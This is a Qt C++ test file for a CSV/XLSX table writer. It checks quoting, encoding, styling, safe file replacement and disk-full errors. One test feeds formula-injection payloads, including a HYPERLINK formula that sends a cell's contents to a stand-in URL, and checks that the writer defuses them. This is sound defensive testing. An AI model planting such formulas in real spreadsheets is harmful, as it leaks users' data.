#include "NonRegularFiles.h"
#include "TableReader.h"
#include "TableWriter.h"
#include "WholeTable.h"
#include "ZipMaker.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>
#include <QTest>

#include <cerrno>
#include <cstring>

using namespace VardelTest;

namespace {

// Five names without outer spaces, as the reader trims header names. Each row below pairs the five
// values to write with the five texts expected back.
const QStringList header { "tipo", "concepto", "nombre_concepto", "cuenta", "nit_beneficiario" };

// Cells that a naive writer or reader gets wrong, and what reads back.
const QList<QPair<QVariantList, QStringList>> rows {
    { { "C", "0510", "Peñalosa, \"el Ñandú\"", "051005", qint64(9001234567) },
        { "C", "0510", "Peñalosa, \"el Ñandú\"", "051005", "9001234567" } },
    { { "A", 42, "línea uno\r\nlínea dos\nfin", QVariant(), "_x0041_" },
        { "A", "42", "línea uno\r\nlínea dos\nfin", "", "_x0041_" } },
    { { "P", "  7 ", "áéíóú ü €", 1234.56, "00" }, { "P", "  7 ", "áéíóú ü €", "1234.56", "00" } },
};

// A file that cannot be opened gives the same empty result as an empty file.
QByteArray contents(const QString &path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// Returns an empty string on success, or else the message of the first step that failed. A failure
// ends the function before finish(), so the writer is then destroyed unfinished.
QString writeTable(TableFormat format, const QString &path)
{
    QString error;
    auto writer = TableWriter::create(format, path, error);
    if (!writer)
        return error;
    if (!writer->writeHeader(header, error))
        return error;
    for (const auto &row : rows)
        if (!writer->writeRow(row.first, error))
            return error;
    return writer->finish(error) ? QString() : error;
}

} // namespace

class TableWriterTest : public QObject {
    Q_OBJECT

private slots:
    void init() { QVERIFY(m_folder.isValid()); }

    // Two more tests call this function for their own data, so a format added here runs in all
    // three.
    void tableReadsBackCellForCell_data()
    {
        QTest::addColumn<TableFormat>("format");
        QTest::newRow("a CSV file") << TableFormat::Csv;
        QTest::newRow("an XLSX workbook") << TableFormat::Xlsx;
    }

    void tableReadsBackCellForCell()
    {
        QFETCH(TableFormat, format);
        const QString path = m_folder.filePath(QStringLiteral("reglas"));
        QCOMPARE(writeTable(format, path), QString());

        QStringList readHeader;
        QList<TableRow> read;
        TableError error;
        TableSource found { format == TableFormat::Csv ? TableFormat::Xlsx : TableFormat::Csv,
            'x' };
        QVERIFY2(TableReader::read(
                     path,
                     [&](const QStringList &names) {
                         readHeader = names;
                         return true;
                     },
                     [&](const TableRow &row) {
                         read.append(row);
                         return true;
                     },
                     error, {}, &found),
            qPrintable(error.message));
        QCOMPARE(found.format, format);
        // What is written between the fields is what the reader finds there.
        QCOMPARE(found.separator, format == TableFormat::Csv ? ',' : '\0');
        QCOMPARE(readHeader, header);
        QCOMPARE(read.size(), rows.size());
        for (qsizetype i = 0; i < rows.size(); ++i)
            QCOMPARE(read[i].cells, rows[i].second);
    }

    void csvHasAByteOrderMarkQuotedTextAndCrlf()
    {
        const QString path = m_folder.filePath(QStringLiteral("reglas.csv"));
        QCOMPARE(writeTable(TableFormat::Csv, path), QString());
        // Splitting at \n leaves the \r of each line ending in place. Only the first two lines are
        // compared, as the second body row has line breaks inside a cell.
        const QList<QByteArray> lines = contents(path).split('\n');
        QCOMPARE(lines[0],
            QByteArray("\xEF\xBB\xBF\"tipo\",\"concepto\",\"nombre_concepto\",\"cuenta\","
                       "\"nit_beneficiario\"\r"));
        // The text 0510 is quoted and the qint64 is not; quotes inside a cell are doubled.
        QCOMPARE(lines[1],
            QByteArray("\"C\",\"0510\",\"Peñalosa, \"\"el Ñandú\"\"\",\"051005\",9001234567\r"));
    }

    // A text a spreadsheet program would run as a formula goes behind an apostrophe in CSV, but
    // not a number in a number column; every text reads back from either format as it was.
    void formulaTextGoesBehindAnApostropheAndReadsBack_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<bool>("numberColumn");
        QTest::addColumn<QByteArray>("field"); // as the CSV holds it
        const auto add
            = [](const char *name, const QString &text, bool number, const QByteArray &field) {
                  QTest::newRow(name) << text << number << field;
              };
        add("a link that sends the sheet away is guarded", "=HYPERLINK(\"http://x/?\"&A1,\"clic\")",
            false, "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"clic\"\")\"");
        add("a sum is guarded", "+SUM(1+1)", false, "\"'+SUM(1+1)\"");
        add("a command is guarded", "@cmd", false, "\"'@cmd\"");
        add("an expression with a minus is guarded", "-2+3", false, "\"'-2+3\"");
        add("a tab first is guarded", "\tx", false, "\"'\tx\"");
        add("a carriage return first is guarded", "\r=x", false, "\"'\r=x\"");
        add("a negative number in a text column is guarded", "-2.50", false, "\"'-2.50\"");
        add("a negative amount in a number column stays as it is", "-2.50", true, "\"-2.50\"");
        add("a signed amount in a number column stays as it is", "+7", true, "\"+7\"");
        add("an expression in a number column is guarded", "-2+3", true, "\"'-2+3\"");
        add("an apostrophe before a formula gets another", "'=x", false, "\"''=x\"");
        add("two apostrophes before a formula get a third", "''+1", false, "\"'''+1\"");
        add("an apostrophe before plain text stays alone", "'hola", false, "\"'hola\"");
        add("an apostrophe alone stays alone", "'", false, "\"'\"");
        add("a formula character past the first is text", "a=b", false, "\"a=b\"");
    }

    void formulaTextGoesBehindAnApostropheAndReadsBack()
    {
        QFETCH(QString, text);
        QFETCH(bool, numberColumn);
        QFETCH(QByteArray, field);
        for (const TableFormat format : { TableFormat::Csv, TableFormat::Xlsx }) {
            const QString path = m_folder.filePath(
                format == TableFormat::Csv ? QStringLiteral("f.csv") : QStringLiteral("f.xlsx"));
            QString error;
            auto writer = TableWriter::create(format, path, error);
            QVERIFY2(writer, qPrintable(error));
            writer->setNumberColumns({ 1 });
            QVERIFY(writer->writeHeader({ "tipo", "valor", "observaciones" }, error));
            const QVariantList cells
                = numberColumn ? QVariantList { "C", text, "x" } : QVariantList { "C", "1", text };
            QVERIFY(writer->writeRow(cells, error));
            QVERIFY2(writer->finish(error), qPrintable(error));

            if (format == TableFormat::Csv)
                QCOMPARE(contents(path),
                    "\xEF\xBB\xBF\"tipo\",\"valor\",\"observaciones\"\r\n\"C\","
                        + (numberColumn ? field + ",\"x\"" : "\"1\"," + field) + "\r\n");
            const WholeTable table = readWholeTable(path);
            QVERIFY2(table.ok, qPrintable(table.error.message));
            QCOMPARE(table.cells(),
                QList<QStringList>({ numberColumn ? QStringList { "C", text, "x" }
                                                  : QStringList { "C", "1", text } }));
        }
    }

    void workbookHeaderIsBoldAndFrozenAndCodesAreText()
    {
        const QString path = m_folder.filePath(QStringLiteral("reglas.xlsx"));
        QCOMPARE(writeTable(TableFormat::Xlsx, path), QString());
        const QByteArray book = contents(path);
        const QByteArray sheet = zipMember(book, QStringLiteral("xl/worksheets/sheet1.xml"));
        QVERIFY(sheet.contains("<pane ySplit=\"1\" topLeftCell=\"A2\" activePane=\"bottomLeft\" "
                               "state=\"frozen\"/>"));
        // The header's cells carry the one bold format; the body's carry none.
        QVERIFY(zipMember(book, QStringLiteral("xl/styles.xml")).contains("<b/>"));
        QVERIFY(sheet.contains("<c r=\"A1\" s=\"1\" t=\"inlineStr\"><is><t>tipo</t></is></c>"));
        // A code stored as inline text keeps its leading zero, while the number in E2 is stored as
        // a plain value.
        QVERIFY(sheet.contains("<c r=\"B2\" t=\"inlineStr\"><is><t>0510</t></is></c>"));
        QVERIFY(sheet.contains("<c r=\"E2\"><v>9001234567</v></c>"));
    }

    void abandonedWriterLeavesTheOldFile_data() { tableReadsBackCellForCell_data(); }

    void abandonedWriterLeavesTheOldFile()
    {
        QFETCH(TableFormat, format);
        // A folder of its own, because the check at the end expects exactly one file in it.
        QTemporaryDir folder;
        const QString path = folder.filePath(QStringLiteral("anterior"));
        {
            QFile old(path);
            QVERIFY(old.open(QIODevice::WriteOnly));
            old.write("lo de antes");
        }
        {
            QString error;
            auto writer = TableWriter::create(format, path, error);
            QVERIFY2(writer, qPrintable(error));
            QVERIFY(writer->writeHeader(header, error));
            // At about 60 bytes a row in CSV, this comes to some 300 KB of output before the
            // writer goes out of scope without finish().
            for (int i = 0; i < 5000; ++i)
                QVERIFY(writer->writeRow(rows[0].first, error));
        }
        QCOMPARE(contents(path), QByteArray("lo de antes"));
        // Hidden files are listed too, so a temporary file left behind under a dotted name would
        // also fail the test.
        QCOMPARE(
            QDir(folder.path()).entryList(QDir::Files | QDir::Hidden), QStringList({ "anterior" }));
    }

    void writerRefusesAFolder_data() { tableReadsBackCellForCell_data(); }

    void writerRefusesAFolder()
    {
        QFETCH(TableFormat, format);
        QString error;
        QVERIFY(!TableWriter::create(format, m_folder.path(), error));
        QCOMPARE(error,
            QStringLiteral("No se puede escribir «%1»: es una carpeta.")
                .arg(QDir::toNativeSeparators(m_folder.path())));
    }

    // The workbook is made in a temporary folder of its own before it takes the target's place.
    void aWorkbookWhoseTemporaryFolderIsFullIsNotWritten_data()
    {
        QTest::addColumn<int>("rows");
        QTest::addColumn<int>("room"); // bytes free in the temporary folder
        QTest::newRow("no room for the rows themselves") << 5000 << 0;
        QTest::newRow("room for a few rows but not for the book made of them") << 3 << 4096;
    }

    void aWorkbookWhoseTemporaryFolderIsFullIsNotWritten()
    {
        QFETCH(int, rows);
        QFETCH(int, room);
        QTemporaryDir folder;
        const QString temporary = folder.filePath(QStringLiteral("temporal"));
        QVERIFY(QDir().mkdir(temporary));
        VARDEL_SMALL_DISK(disk, temporary, 64);
        QCOMPARE(disk.fill(room), room);
        const QString path = folder.filePath(QStringLiteral("reglas.xlsx"));
        {
            QFile old(path);
            QVERIFY(old.open(QIODevice::WriteOnly));
            old.write("lo de antes");
        }
        const QByteArray savedTemporary = qgetenv("TMPDIR");
        qputenv("TMPDIR", QFile::encodeName(temporary));
        QString error;
        {
            auto writer = TableWriter::create(TableFormat::Xlsx, path, error);
            if (writer && writer->writeHeader(header, error)) {
                bool written = true;
                for (int i = 0; i < rows && written; ++i)
                    written = writer->writeRow(::rows[0].first, error);
                if (written)
                    writer->finish(error);
            }
        }
        qputenv("TMPDIR", savedTemporary);
        QVERIFY2(error.startsWith(QStringLiteral("No se puede escribir el archivo «%1»: ")
                                      .arg(QDir::toNativeSeparators(path))),
            qPrintable(error));
        QVERIFY2(error.contains(QString::fromLocal8Bit(std::strerror(ENOSPC))), qPrintable(error));
        QCOMPARE(contents(path), QByteArray("lo de antes"));
        QCOMPARE(QDir(folder.path()).entryList(QDir::Files | QDir::Hidden),
            QStringList({ "reglas.xlsx" }));
        QCOMPARE(QDir(temporary).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
            QStringList({ "filler" }));
    }

private:
    QTemporaryDir m_folder;
};

QTEST_GUILESS_MAIN(TableWriterTest)
#include "tst_tablewriter.moc"
